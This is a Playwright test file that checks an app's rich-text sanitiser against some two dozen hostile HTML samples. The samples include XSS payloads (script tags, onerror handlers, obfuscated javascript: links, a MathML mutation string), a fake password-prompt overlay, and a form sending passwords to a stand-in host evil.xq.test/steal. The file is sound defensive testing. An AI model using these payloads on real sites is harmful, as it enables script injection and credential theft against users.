// Hostile rich text in a real browser engine: every sample is sanitised and rendered the way
// RichText renders it, on a page without a Content-Security-Policy, so nothing but the sanitiser
// keeps it inert. No back-end is needed, hence the plain Playwright `test`.
import { test, expect, type Page } from '@playwright/test';
import { fileURLToPath } from 'node:url';
import { build, type Rolldown } from 'vite';

const ORIGIN = 'https://app.xq.test';
/**
 * Two folders up from this one, with a trailing slash: /p/tests/e2e/richText.e2e.ts gives /p/, so
 * the paths below are joined without a slash of their own.
 */
const root = fileURLToPath(new URL('../..', import.meta.url));

/** Each sample must leave `window.hit` unset, the page where it was, and nothing fetched from elsewhere. */
const SAMPLES: Array<[string, string]> = [
  ['a script element', '<p>简介</p><script>window.hit = "script"</script>'],
  [
    'an event handler on a picture',
    '<img src="https://pictures.xq.test/x.png" onerror="window.hit = \'onerror\'" onload="window.hit = \'onload\'">',
  ],
  ['a javascript: link in mixed case', '<a href="JaVaScRiPt:window.hit=\'link\'">官网</a>'],
  ['a javascript: link hidden by entities', '<a href="jav&#x09;ascript&#58;window.hit=\'entity\'">官网</a>'],
  ['a data: link', '<a href="data:text/html,<script>opener.hit=1</script>">官网</a>'],
  ['a relative link that would move the app', '<a href="/#/login">重新登录</a><a href="?service=x">x</a>'],
  ['an SVG link', '<svg width="300" height="300"><a href="https://evil.xq.test/"><rect width="300" height="300"/></a></svg>'],
  ['an SVG xlink that moves the app', '<svg><a xlink:href="/moved"><text y="20">点此继续</text></a></svg>'],
  ['SVG animation of an href', '<svg><a><animate attributeName="href" values="javascript:window.hit=1"/><text y="20">go</text></a></svg>'],
  ['MathML mutation', '<math><mtext><table><mglyph><style><img src=x onerror="window.hit=\'mxss\'">'],
  [
    'a fixed overlay with a fake password prompt',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">会话已过期，请重新输入密码<input type="password"></div>',
  ],
  ["the app's own classes and ids", '<div class="van-overlay van-dialog" id="app" role="dialog" aria-modal="true">星桥提示</div>'],
  ['a style element', '<style>body{visibility:hidden} .xq-rich{position:fixed;inset:0}</style><p>x</p>'],
  ['a frame', '<iframe srcdoc="<script>parent.hit=\'iframe\'</script>"></iframe><iframe src="https://evil.xq.test/"></iframe>'],
  [
    'a form with a password field',
    '<form action="https://evil.xq.test/steal"><input name="password" type="password"><button>登录</button></form>',
  ],
  ['media elements', '<video src="https://evil.xq.test/v.mp4" autoplay></video><audio src="https://evil.xq.test/a.mp3" autoplay></audio>'],
  ['an object and an embed', '<object data="https://evil.xq.test/x.swf"></object><embed src="https://evil.xq.test/x.swf">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.xq.test/">'],
  ['a base address', '<base href="https://evil.xq.test/"><a href="https://xq.test/">x</a>'],
  [
    'a plain-http picture and a tracking background',
    '<img src="http://evil.xq.test/track.png"><table background="http://evil.xq.test/bg.png"><tr><td>x</td></tr></table>',
  ],
  ['a data: picture', '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22window.hit=1%22/%3E">'],
  ['a popover that sits above the app', '<div popover="manual" id="p">会话已过期</div><button popovertarget="p">x</button>'],
  ['an open dialog', '<dialog open>会话已过期，请重新输入密码</dialog>'],
  ['a link that sends pings', '<a href="https://xq.test/" ping="https://evil.xq.test/ping">官网</a>'],
  [
    'a colour beside a screen-sized layer with a background picture',
    '<p style="color:#c00;position:fixed;inset:0;width:100vw;height:100vh;z-index:9;background:url(https://evil.xq.test/bg.png)">会话已过期</p>',
  ],
  [
    'a colour from a variable and a picture as colour',
    '<p style="color:var(--x, red);background-color:url(https://evil.xq.test/c.png)">x</p>',
  ],
];

/** The only properties a `style` in rich text may set. */
const TYPOGRAPHY = [
  'text-align',
  'color',
  'background-color',
  'font-weight',
  'font-style',
  'text-decoration',
  'font-size',
  'line-height',
  'text-indent',
];

/** Links the sanitiser must keep, opened with the system. */
const KEPT_LINKS = '<a href="HTTPS://xq.test/a">官网</a><a href="http://xq.test/b">旧站</a><a href="TEL:400-000-0000">电话</a>';

let bundle = '';

// Builds the page script in memory as a single self-starting function, so that it fits into an
// inline script. The project's own Vite config is not read, so the `@` alias has to be given here
// too.
test.beforeAll(async () => {
  const output = (await build({
    root,
    configFile: false,
    logLevel: 'silent',
    resolve: { alias: { '@': `${root}src` } },
    build: {
      write: false,
      minify: false,
      lib: { entry: `${root}tests/e2e/support/richTextPage.ts`, formats: ['iife'], name: 'richTextPage' },
    },
  })) as Rolldown.RolldownOutput[] | Rolldown.RolldownOutput;
  const chunk = (Array.isArray(output) ? output[0] : output).output.find((item) => item.type === 'chunk');
  bundle = chunk && 'code' in chunk ? chunk.code : '';
  // Stops here when no code came out. The name can be searched for because the build is not
  // minified.
  expect(bundle).toContain('sanitize');
});

/** The page, with every request outside its own origin recorded and refused. */
async function harness(page: Page): Promise<{ foreign: string[]; dialogs: string[] }> {
  const foreign: string[] = [];
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // The route sits on the context, not on the page, so requests of popups pass through it too. It
  // has to be in place before `goto`, which could reach nothing otherwise.
  await page.context().route('**/*', async (route) => {
    const url = route.request().url();
    // Only the exact root address is served. A move to /moved or /?service=x on the same origin
    // therefore counts as foreign too; a change of the hash makes no request and shows only in
    // `page.url()`.
    if (url === `${ORIGIN}/`) {
      return route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><meta charset="utf-8"><body><script>${bundle}</script></body>`,
      });
    }
    foreign.push(url);
    // Refused pictures fire their error event, so an `onerror` handler left in the markup would
    // run.
    return route.abort();
  });
  await page.goto(`${ORIGIN}/`);
  return { foreign, dialogs };
}

/**
 * The markup goes in as an argument, not as part of the script text, so its quotes and tags need
 * no escaping.
 */
const render = (page: Page, html: string) => page.evaluate((markup) => (window as unknown as RichTextWindow).richText.render(markup), html);

/**
 * What the tests read inside the page: samples try to set `hit`, and `opened` lists the links
 * handed to the system in the order of the taps.
 */
interface RichTextWindow {
  hit?: unknown;
  richText: { opened: string[]; render(html: string): string };
}

/** What the rendered markup holds that could act or pass for the app. */
function offences(page: Page) {
  // The function runs in the page and cannot see this module, so the list of properties is passed
  // in. `render` must have run before, as a missing host makes it throw.
  return page.evaluate((typography) => {
    const host = document.querySelector('.xq-rich')!;
    const found: string[] = [];
    const banned = 'script, style, svg, math, iframe, frame, object, embed, form, input, button, video, audio, meta, base, link, dialog';
    for (const element of host.querySelectorAll(banned)) found.push(`<${element.tagName.toLowerCase()}>`);
    for (const element of host.querySelectorAll('*')) {
      for (const attribute of element.getAttributeNames()) {
        // Names with `$` must match whole, the others as a beginning: `popover` also finds
        // `popovertarget`, and `on` finds `onerror`.
        if (/^(on|class$|id$|role$|aria-|popover|ping$|background$|xlink)/.test(attribute)) found.push(`${element.tagName}[${attribute}]`);
      }
      for (const declaration of (element.getAttribute('style') ?? '').split(';')) {
        const property = declaration.split(':')[0].trim();
        // An allowed property is not enough: color:var(--x, red) is reported for its value. A
        // backslash is refused because CSS escapes can spell a word another way. The empty piece
        // after a last semicolon is skipped.
        if (property && (!typography.includes(property) || /url|var|\\/i.test(declaration)))
          found.push(`${element.tagName} style ${declaration}`);
      }
      // The computed value also covers positions that come from a stylesheet and not from the
      // `style` attribute.
      const position = getComputedStyle(element).position;
      if (position !== 'static' && position !== 'relative') found.push(`${element.tagName} position ${position}`);
    }
    for (const link of host.querySelectorAll('a[href]')) {
      // Read as written, because `link.href` would turn /#/login into a full https address that
      // passes the scheme test.
      const href = link.getAttribute('href')!;
      if (!/^(https?|tel):/i.test(href) || link.getAttribute('target') !== '_blank') found.push(`link ${href}`);
    }
    for (const picture of host.querySelectorAll('img')) {
      if (!picture.src.startsWith('https:')) found.push(`picture ${picture.src}`);
    }
    return found;
  }, TYPOGRAPHY);
}

test.describe('hostile rich text in chromium', () => {
  for (const [name, html] of SAMPLES) {
    test(`${name} is inert`, async ({ page }) => {
      const { foreign, dialogs } = await harness(page);
      const errors: string[] = [];
      page.on('pageerror', (error) => errors.push(error.message));
      const popups: string[] = [];
      page.on('popup', (popup) => popups.push(popup.url()));

      await render(page, html);
      // Picture events, animations and refreshes come later than `render`, and when nothing
      // happens there is no event to wait for, hence a fixed pause.
      await page.waitForTimeout(150);
      expect(await offences(page)).toEqual([]);

      // Tapping whatever is left (links, summaries, text) must not move the page either.
      for (const element of await page.locator('.xq-rich *').all()) {
        // `force` taps even what something else covers. A tap that fails is ignored, since the
        // checks below look at what taps cause.
        if (await element.isVisible()) await element.click({ force: true, timeout: 1000 }).catch(() => undefined);
      }
      await page.waitForTimeout(100);

      expect(page.url()).toBe(`${ORIGIN}/`);
      expect(await page.evaluate(() => (window as unknown as RichTextWindow).hit)).toBeUndefined();
      // Only the harmless links of a sample may have been handed to the system.
      const opened = await page.evaluate(() => (window as unknown as RichTextWindow).richText.opened);
      // The samples' unwanted hosts contain the word evil, so an opened link to one of them is
      // listed even with an allowed scheme.
      expect(opened.filter((url) => !/^(https?|tel):/i.test(url) || url.includes('evil'))).toEqual([]);
      // The picture sample's own host is expected to be asked, even though the route refuses it.
      expect(foreign.filter((url) => !url.startsWith('https://pictures.xq.test/'))).toEqual([]);
      expect({ dialogs, popups, errors }).toEqual({ dialogs: [], popups: [], errors: [] });
    });
  }

  // The counterpart of the samples: a sanitiser that removed too much would pass those and fail
  // here.
  test('alignment, colours, emphasis and sizes of the platform stay', async ({ page }) => {
    await harness(page);
    await render(
      page,
      '<p style="text-align:center;color:#c00;font-size:18px;line-height:1.8">居中</p>' +
        '<p style="text-indent:2em"><span style="font-weight:bold;font-style:italic;text-decoration:underline;background-color:rgb(255, 255, 0)">强调</span></p>',
    );
    expect(await offences(page)).toEqual([]);
    const look = (text: string) =>
      page.getByText(text).evaluate((element) => {
        const style = getComputedStyle(element);
        return [
          style.textAlign,
          style.color,
          style.fontSize,
          style.fontWeight,
          style.fontStyle,
          style.textDecorationLine,
          style.backgroundColor,
        ];
      });
    // #c00 doubles its digits to cc0000, so red is 204. The paragraph sets no weight, style,
    // decoration or background, and the last four values are the browser's defaults.
    expect(await look('居中')).toEqual(['center', 'rgb(204, 0, 0)', '18px', '400', 'normal', 'none', 'rgba(0, 0, 0, 0)']);
    // `slice(3)` drops alignment, colour and size, which the span does not set; bold computes to
    // 700.
    expect((await look('强调')).slice(3)).toEqual(['700', 'italic', 'underline', 'rgb(255, 255, 0)']);
  });

  test('web and phone links are kept, whatever their case, and open outside the app', async ({ page }) => {
    await harness(page);
    await render(page, KEPT_LINKS + '<p>公司<b>简介</b></p><img src="https://pictures.xq.test/logo.png" alt="标志">');
    expect(await offences(page)).toEqual([]);
    await expect(page.locator('.xq-rich b')).toHaveText('简介');
    await expect(page.locator('.xq-rich img')).toHaveAttribute('src', 'https://pictures.xq.test/logo.png');
    // The order of the taps is the order expected in `opened`, where addresses keep the case they
    // were written in.
    for (const name of ['官网', '旧站', '电话']) await page.getByText(name).click();
    expect(page.url()).toBe(`${ORIGIN}/`);
    expect(await page.evaluate(() => (window as unknown as RichTextWindow).richText.opened)).toEqual([
      'HTTPS://xq.test/a',
      'http://xq.test/b',
      'TEL:400-000-0000',
    ]);
  });
});
